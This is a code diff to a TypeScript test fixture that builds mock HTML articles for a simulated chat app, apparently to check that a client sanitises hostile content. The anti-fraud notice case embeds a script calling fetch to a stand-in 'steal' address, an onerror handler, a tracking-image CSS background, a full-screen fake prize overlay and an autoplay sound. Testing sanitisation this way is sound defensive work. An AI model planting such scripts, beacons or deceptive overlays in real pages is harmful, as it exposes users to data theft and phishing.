@@ -26,8 +26,12 @@ function articleHtml(w: World, name: string): string | undefined {
     case '绿色行为公约':
       return `<h3>绿色行为公约</h3>${p('一、真诚交友，不欺骗。', '二、文明用语，不骚扰。', '三、保护隐私，不泄露。')}`
     case '防诈骗公告':
-      // The hostile one: its script and its event attribute must never run in a client.
-      return `<h3>防诈骗公告</h3>${p('凡是要求您转账、充值、刷单的，都是诈骗！')}<script>window.__articleScriptRan = true; fetch('http://203.0.113.9/steal')</script><img src="${w.url('/static/none.png')}" onerror="window.__articleScriptRan = true; alert('x')">${p('如遇可疑情况，请及时举报。')}`
+      // The hostile one: its script and its event attribute must never run in a client, its styles
+      // load nothing from elsewhere nor cover the screen, and its sound does not start by itself.
+      return `<h3>防诈骗公告</h3>${p('凡是要求您转账、充值、刷单的，都是诈骗！')}<script>window.__articleScriptRan = true; fetch('http://203.0.113.9/steal')</script><img src="${w.url('/static/none.png')}" onerror="window.__articleScriptRan = true; alert('x')">`
+        + `<p style="color: #c00; background: url(http://203.0.113.9/seen.gif)">请勿轻信陌生人。</p>`
+        + `<div class="article-cover" style="position: fixed; inset: 0; z-index: 9999; background: #fff">恭喜您中奖，点击领取</div>`
+        + `<audio class="article-sound" src="${w.url('/static/audio/chat.mp3')}" autoplay></audio>${p('如遇可疑情况，请及时举报。')}`
     case '邀请规则':
       return `<h3>邀请规则</h3>${p('一、邀请好友注册并绑定您的邀请码，即可成为您的邀请成员。', '二、好友充值与收益，您可按比例获得奖励。', '三、严禁使用任何作弊手段，一经发现取消奖励。')}`
     default:
